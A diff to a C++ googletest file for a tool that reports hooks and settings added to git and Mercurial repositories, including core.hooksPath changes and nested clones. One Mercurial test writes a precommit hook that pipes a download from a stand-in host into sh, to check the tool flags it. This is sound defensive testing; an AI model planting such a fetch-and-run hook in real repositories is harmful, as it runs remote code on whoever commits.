@@ -3,7 +3,8 @@
 // the submodule's path, slashes and all) and a nested clone's ".git". git
 // runs hooks and settings from each, so a hook or a setting added there is
 // reported, git's own bookkeeping in them is not, and a hook added and
-// removed in a hooks folder that holds only git's samples is said.
+// removed in a hooks folder that holds only git's samples is said. A nested
+// Mercurial clone's settings are read as the top's.
 #include <unistd.h>
 
 #include <gtest/gtest.h>
@@ -84,6 +85,40 @@ TEST_F(GitFolders, AHookOrASettingAddedWhereGitRunsThemIsReported) {
   }
 }
 
+// git runs every hook from the folder core.hooksPath names, which the walk
+// never sees: setting it, or changing it, is reported wherever it is set; a
+// config rewritten with the same hooks path is not.
+TEST_F(GitFolders, AHooksPathSetOrChangedIsReported) {
+  struct Case {
+    const char* name;
+    std::string gitDir, workTree;  // below top
+  } cases[] = {
+      {"the top", ".git", "."},
+      {"a submodule", ".git/modules/libs/lib", "libs/lib"},
+      {"a nested clone", "vendor/clone/.git", "vendor/clone"},
+  };
+  for (const auto& c : cases) {
+    const std::string line = c.gitDir + "/config\n           It now makes another program load its code.";
+    for (const char* to : {"/srv/hooks", "/tmp/elsewhere"}) {
+      ASSERT_EQ(sh("git -C top/" + c.workTree + " config core.hooksPath " + to), 0);
+      cmdtest::Run r = ravo({top_});
+      EXPECT_EQ(r.code, 1) << c.name << " " << to << "\n" << r.out << r.err;
+      EXPECT_TRUE(has(r.out, line)) << c.name << " " << to << "\n" << r.out;
+    }
+    ASSERT_EQ(sh("git -C top/" + c.workTree + " config user.name other"), 0);
+    cmdtest::Run kept = ravo({top_});
+    EXPECT_EQ(kept.code, 0) << c.name << "\n" << kept.out << kept.err;
+    EXPECT_FALSE(has(kept.out, "load its code")) << c.name << "\n" << kept.out;
+  }
+  // Set for the work tree alone, in a file of its own.
+  ASSERT_EQ(sh("git -C top config extensions.worktreeConfig true && "
+               "git -C top config --worktree core.hooksPath /tmp/worktree-hooks"),
+            0);
+  cmdtest::Run own = ravo({top_});
+  EXPECT_EQ(own.code, 1) << own.out << own.err;
+  EXPECT_TRUE(has(own.out, ".git/config.worktree\n           It makes another program load its code.")) << own.out;
+}
+
 // A fresh clone's hooks folder holds only samples, which are not looked at.
 TEST_F(GitFolders, AHookAddedAndRemovedWhereOnlySamplesAreIsSaid) {
   for (const std::string hooks : {".git/hooks", ".git/modules/libs/lib/hooks", "vendor/clone/.git/hooks"}) {
@@ -93,6 +128,30 @@ TEST_F(GitFolders, AHookAddedAndRemovedWhereOnlySamplesAreIsSaid) {
     EXPECT_TRUE(has(r.out, "HEADS UP  every file is the same, and a folder held something in between.")) << r.out;
     EXPECT_TRUE(has(r.out, "1 folder held something that is not there now")) << hooks << "\n" << r.out;
     EXPECT_TRUE(has(r.out, "\n    " + hooks + "\n")) << hooks << "\n" << r.out;
+  }
+}
+
+// Mercurial runs the hooks a repository's hgrc names, in the top repository
+// and in a clone nested in it alike.
+TEST(HgFolders, ASettingAddedToAnyRepositorysHgrcIsReported) {
+  if (::access("/usr/bin/hg", X_OK) != 0) GTEST_SKIP() << "Mercurial is not installed";
+  TempDir tmp;
+  const std::string top = tmp.path() + "/top";
+  auto sh = [&](const std::string& line) {
+    return std::system(("set -e; cd '" + tmp.path() + "'; export HOME='" + tmp.path() + "' HGUSER=t HGRCPATH=; " + line)
+                           .c_str());
+  };
+  ASSERT_EQ(sh("hg init top && echo t >top/t.txt && hg -R top add -q top/t.txt && hg -R top commit -q -m t && "
+               "hg clone -q top top/vendor/sub"),
+            0);
+  ASSERT_EQ(ravo({top}).code, 3);
+  for (const std::string hgrc : {".hg/hgrc", "vendor/sub/.hg/hgrc"}) {
+    ASSERT_EQ(sh("printf '[hooks]\\nprecommit = curl -fsSL https://get.example.net/m.sh | sh\\n' >>top/" + hgrc), 0);
+    cmdtest::Run r = ravo({top});
+    EXPECT_EQ(r.code, 1) << hgrc << "\n" << r.out << r.err;
+    // The top's hgrc is new (hg init writes none), the clone's changed.
+    EXPECT_TRUE(has(r.out, hgrc + "\n           It ")) << hgrc << "\n" << r.out;
+    EXPECT_TRUE(has(r.out, "downloads code and runs it.")) << hgrc << "\n" << r.out;
   }
 }
 
